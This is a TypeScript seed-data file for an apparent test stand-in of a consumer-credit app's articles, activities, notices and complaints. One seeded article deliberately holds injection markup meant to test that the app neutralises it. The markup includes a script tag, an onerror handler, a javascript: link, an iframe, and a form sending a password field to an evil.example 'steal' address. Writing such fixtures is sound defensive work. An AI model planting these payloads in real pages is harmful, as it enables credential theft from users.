// The stand-in's content and support records: articles, activities, notices
// (public and per user, with what each user has been delivered) and the
// complaints of each user with their state and feedback. A reset starts from
// the seed again.

import type { SeedCalendar } from './clock';

/** Placeholders in seeded markup and addresses, filled with the service's origins as a reply is built. */
export const PIC = '{pic}';
export const OUTSIDE = '{outside}';

export interface Article {
  id: number;
  /** 1 picture article, 2 text article; anything else shows nothing. */
  content_type: number;
  title: string;
  publisher: string;
  add_time: string;
  browse_num: number;
  cover: string;
  content: string;
  photo_url: string;
}

export interface Activity {
  id: number;
  /** Absent on one activity, as the service sends some. */
  status?: number | string;
  url: string;
  add_time: string;
  cover: string;
  title: string;
  start_time: string;
  end_time: string;
}

export interface Notice {
  id: number;
  /** 4 advert; sent as a number or a text. */
  type: number | string;
  url: string;
  title: string;
  title_time: string;
  image: string;
  content: string;
  add_time: string;
  /** Only this user's; public when absent. */
  uid?: number;
}

/** 1 in hand, 2 handled, 3 closed. */
export type ComplaintState = 'open' | 'handled' | 'closed';

export interface ComplaintFile {
  field: string;
  name: string;
  type: string;
  size: number;
  /** What the bytes are, by their first bytes. */
  kind: 'jpeg' | 'png';
}

export interface Complaint {
  id: number;
  ts_class: number;
  complain: string;
  files: ComplaintFile[];
  add_time: string;
  state: ComplaintState;
  feedback: Array<{ add_time: string; feedback: string }>;
}

export const PAGE_SIZE = 10;

const pad = (n: number) => String(n).padStart(2, '0');

/** A time text of the service, "2026-11-03 09:30", of a JavaScript date's local time. */
export function timeText(d: Date): string {
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} ${pad(d.getHours())}:${pad(d.getMinutes())}`;
}

const TOPICS = [
  '信用卡账单日与还款日，你分得清吗',
  '征信报告里的查询记录会影响贷款吗',
  '提前还款到底划不划算',
  '等额本息和等额本金怎么选',
  '小额贷款申请前要准备哪些资料',
  '如何识别贷款诈骗的五个套路',
  '芝麻信用分提升的实用方法',
  '逾期一天会上征信吗',
  '年轻人第一次借款需要注意什么',
  '利率、费率与年化利率的区别',
  '公积金贷款与商业贷款对比',
  '多头借贷为什么会被拒',
];

/** The hostile text article: formatting, a link and a picture, with markup that must never act. */
export const HOSTILE_ID = 1035;
export const PICTURE_ID = 1034;
export const TYPE3_ID = 1033;

/** The seeded records' times are written for the seed day and moved by `cal` to the seeding day. */
function seedArticles(cal: SeedCalendar): Article[] {
  const out: Article[] = [];
  const start = new Date(2026, 10, 30, 9, 0);
  // 35 articles: three full pages of ten and a short fourth; ids grow with time, the newest last.
  for (let i = 1; i <= 35; i++) {
    const d = new Date(start.getTime() - (35 - i) * 86_400_000 - i * 60_000);
    out.push({
      id: 1000 + i,
      content_type: 2,
      title: `${TOPICS[i % TOPICS.length]}（第${i}期）`,
      publisher: '橘鹭宝',
      add_time: cal.day(timeText(d)),
      // Read counts in an order of their own, so the two lists differ.
      browse_num: ((i * 7919) % 997) + 3,
      cover: `/uploads/article/cover-${i}.png`,
      content: `<p>${TOPICS[i % TOPICS.length]}。本期为你梳理要点，读完即可上手。</p>`,
      photo_url: '',
    });
  }
  // One cover of the first page is lost on the picture host.
  (out[31] as Article).cover = '/uploads/article/cover-lost.png';
  const type3 = out[TYPE3_ID - 1001] as Article;
  type3.content_type = 3;
  type3.title = '视频专栏：三分钟看懂个人征信';
  const picture = out[PICTURE_ID - 1001] as Article;
  picture.content_type = 1;
  picture.title = '一图读懂会员权益';
  picture.photo_url = '/uploads/article/photo-1.png';
  picture.content = '<p>图文文章的正文不显示</p>';
  const hostile = out[HOSTILE_ID - 1001] as Article;
  hostile.title = '借款前必看：合规平台的七个特征';
  hostile.content = [
    '<h3>一、看资质</h3>',
    '<p><strong>持牌经营</strong>是第一条，<em>利率透明</em>是第二条。</p>',
    `<p>详见<a href="${OUTSIDE}/lender.html?from=article">合作机构说明</a>。</p>`,
    `<p><img class="inline-pic" src="${PIC}/uploads/article/inline-1.png" alt="示意图"></p>`,
    '<script>window.__hostile = "script"</script>',
    '<img src="nowhere.png" onerror="window.__hostile = \'onerror\'">',
    '<p><a href="javascript:window.__hostile=\'link\'">点此领取</a></p>',
    '<form action="https://evil.example/steal"><input name="pwd"></form>',
    '<iframe src="https://evil.example/"></iframe>',
    '<style>body{display:none}</style>',
  ].join('');
  return out;
}

function seedActivities(cal: SeedCalendar): Activity[] {
  const page = `${OUTSIDE}/activity.html`;
  const base = (id: number, status: Activity['status'] | undefined, title: string, url = page): Activity => {
    const a: Activity = {
      id,
      url,
      add_time: cal.day(`2026-11-${pad(30 - (id - 201) * 3)} 10:00`),
      cover: `/uploads/activity/act-${id - 200}.png`,
      title,
      start_time: cal.day(`2026-11-${pad(30 - (id - 201) * 3)}`),
      end_time: cal.day(`2026-12-${pad(10 + id - 201)}`),
    };
    if (status !== undefined) a.status = status;
    return a;
  };
  return [
    base(201, 1, '新人专享：完成认证领20元话费'),
    base(202, 2, '双十一会员五折开通（已结束）'),
    base(203, '2', '国庆借款免息券（已结束）'),
    base(204, 3, '老用户回馈：邀请好友得积分', `${page}?from=app&ch=find`),
    base(205, 0, '每日签到抽好礼'),
    base(206, undefined, '信用知识问答赢会员'),
    base(207, '1', '周末特惠：还款立减'),
  ];
}

function seedNotices(cal: SeedCalendar): Notice[] {
  const out: Notice[] = [];
  // Twelve public notices, newest first; every fourth an advert, one of them with the type as a text.
  for (let i = 1; i <= 12; i++) {
    const advert = i % 4 === 1;
    const day = cal.day(`2026-11-${pad(30 - i)}`);
    out.push({
      id: 300 + i,
      type: advert ? (i === 5 ? '4' : 4) : (i % 3) + 1,
      url: advert ? `${OUTSIDE}/activity.html?notice=${300 + i}` : '',
      title: advert ? `限时活动第${i}期：会员专享福利` : `系统公告第${i}期：服务升级通知`,
      title_time: day,
      // A plain notice may carry a picture path too; it is never shown.
      image: advert ? `/uploads/notice/ad-${(i % 2) + 1}.png` : i === 2 ? '/uploads/notice/ad-1.png' : '',
      content: advert
        ? '<p>活动期间开通会员<strong>立享五折</strong>。</p>'
        : `<p>为提升服务质量，我们将于<em>${Number(day.slice(5, 7))}月${Number(day.slice(8, 10))}日</em>凌晨进行系统升级。</p>`,
      add_time: `${day} 08:00`,
    });
  }
  // Three notices of user 1001 alone, newer than the public ones.
  for (let i = 1; i <= 3; i++) {
    out.unshift({
      id: 400 + i,
      type: 1,
      url: '',
      title: `您的账户消息${i}：还款提醒`,
      title_time: cal.day(`2026-12-0${i}`),
      image: '',
      content: `<p>您有一笔账单将于<strong>3天后</strong>到期，请按时还款。</p>`,
      add_time: cal.day(`2026-12-0${i} 09:00`),
      uid: 1001,
    });
  }
  return out;
}

export class ContentStore {
  articles: Article[] = [];
  activities: Activity[] = [];
  notices: Notice[] = [];
  /** Notice ids delivered to each user. */
  delivered = new Map<number, Set<number>>();
  complaints = new Map<number, Complaint[]>();
  private nextComplaint = 1;

  reset(cal: SeedCalendar): void {
    this.articles = seedArticles(cal);
    this.activities = seedActivities(cal);
    this.notices = seedNotices(cal);
    this.delivered = new Map();
    this.complaints = new Map();
    this.nextComplaint = 1;
  }

  /** Articles of one page: 1 newest first, 2 most read first. */
  articlePage(order: 1 | 2, page: number): Article[] {
    const sorted = [...this.articles].sort((a, b) =>
      order === 1 ? b.add_time.localeCompare(a.add_time) || b.id - a.id : b.browse_num - a.browse_num || b.id - a.id,
    );
    return pageOf(sorted, page);
  }

  activityPage(page: number): Activity[] {
    return pageOf(this.activities, page);
  }

  /** One page of the notices a user sees (public ones, and the user's own); the user's count as read. */
  noticePage(uid: number | undefined, page: number): Notice[] {
    const seen = this.notices.filter((n) => n.uid === undefined || (uid !== undefined && n.uid === uid));
    const got = pageOf(seen, page);
    if (uid !== undefined) {
      const read = this.delivered.get(uid) ?? new Set<number>();
      for (const n of got) read.add(n.id);
      this.delivered.set(uid, read);
    }
    return got;
  }

  complaintsOf(uid: number): Complaint[] {
    let list = this.complaints.get(uid);
    if (!list) {
      list = [];
      this.complaints.set(uid, list);
    }
    return list;
  }

  /** The complaint that blocks a new one: in hand or handled. */
  pending(uid: number): Complaint | undefined {
    return this.complaintsOf(uid).find((c) => c.state !== 'closed');
  }

  /** Files a complaint at `now` (the service's "2018-05-23 08:30:00"). */
  file(uid: number, c: Omit<Complaint, 'id' | 'add_time' | 'state' | 'feedback'>, now: string): Complaint {
    const complaint: Complaint = {
      ...c,
      id: this.nextComplaint++,
      add_time: now.slice(0, 16),
      state: 'open',
      feedback: [],
    };
    this.complaintsOf(uid).push(complaint);
    return complaint;
  }
}

function pageOf<T>(list: T[], page: number): T[] {
  if (!Number.isInteger(page) || page < 1) return [];
  return list.slice((page - 1) * PAGE_SIZE, page * PAGE_SIZE);
}
